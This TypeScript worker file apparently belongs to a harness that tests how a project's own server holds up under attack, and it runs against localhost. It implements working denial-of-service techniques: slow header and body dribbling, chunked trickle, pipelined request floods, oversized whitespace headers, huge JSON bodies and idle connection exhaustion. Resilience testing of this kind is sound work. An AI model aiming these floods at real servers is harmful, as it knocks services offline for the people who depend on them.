// What a stranger with one machine does to a server, as fast as they can: a thread that goes on until it is ended.
import net from 'node:net';
import { setTimeout as sleep } from 'node:timers/promises';
import tls from 'node:tls';
import { parentPort, workerData } from 'node:worker_threads';
import { MAKER_HOST, PRODUCT_HOST } from '../app/shared/build-settings.ts';

/** The people who are measured meanwhile have other addresses. */
const place = { port: workerData?.port, host: '127.0.0.1', localAddress: '127.0.0.3' };

/** Keeps so many connections open, each opened again once the server has ended it. */
function connections(count: number, use: (socket: tls.TLSSocket) => unknown): void {
  for (let number = 0; number < count; number++) void connect();
  async function connect(): Promise<void> {
    for (;;) {
      const socket = tls.connect({ ...place, rejectUnauthorized: false }).on('error', () => {});
      const closed = new Promise((done) => socket.once('close', done));
      socket.setNoDelay(true).once('secureConnect', () => use(socket));
      await closed;
      parentPort?.postMessage('ended');
      await sleep(1);
    }
  }
}

/** Sends piece after piece, until the server has enough. */
function inPieces(socket: tls.TLSSocket, piece: string): void {
  if (!socket.destroyed) socket.write(piece, () => inPieces(socket, piece));
}

const get = (path: string, more = '') => `GET ${path} HTTP/1.1\r\nHost: ${PRODUCT_HOST}\r\n${more}\r\n`;
const post = (path: string, length: string) => `POST ${path} HTTP/1.1\r\nHost: ${MAKER_HOST}\r\n${length}\r\n\r\n`;
const parts = Buffer.from(`{"a":[${'{},'.repeat(400_000)}{}]}`);

const ATTACKS = {
  'hundreds of requests at once, and no answer read': () =>
    connections(60, (socket) => socket.pause().write(get('/ANLEITUNG.html').repeat(900))),
  'blanks in a header': () =>
    connections(1, (socket) => {
      const ask = get('/ANLEITUNG.html', `If-None-Match: x${' '.repeat(15_000)}x\r\n`);
      const asking = setInterval(() => socket.write(ask), 140);
      socket.resume().once('close', () => clearInterval(asking));
    }),
  'a body, letter by letter': () =>
    connections(20, (socket) => {
      socket.write(post('/auth.php', 'Content-Length: 60000'));
      inPieces(socket, ' ');
    }),
  'a body that is cut into letters': () =>
    connections(20, (socket) => {
      socket.write(post('/auth.php', 'Transfer-Encoding: chunked'));
      inPieces(socket, '1\r\n \r\n'.repeat(10_000));
    }),
  'a head, letter by letter': () =>
    connections(20, (socket) => {
      socket.write('GET / HTTP/1.1\r\nX: ');
      inPieces(socket, 'x');
    }),
  'long lists of nothing': () =>
    connections(8, (socket) => {
      socket.on('data', () => socket.destroy()).write(post('/auth.php', `Content-Length: ${parts.length}`));
      socket.write(parts);
    }),
  'hundreds of long bodies without their end': () =>
    connections(400, (socket) => {
      socket.resume().write(post('/site-activity.php', `Content-Length: ${parts.length}`));
      socket.write(parts.subarray(1));
    }),
  'connections that say nothing': async () => {
    for (;;) {
      const socket = net.connect(place).on('error', () => {});
      await new Promise((done) => socket.once('connect', done).once('close', done));
    }
  },
} as const;

export type Attack = keyof typeof ATTACKS;
export const attacks = Object.keys(ATTACKS) as Attack[];
if (workerData?.attack) ATTACKS[workerData.attack as Attack]();
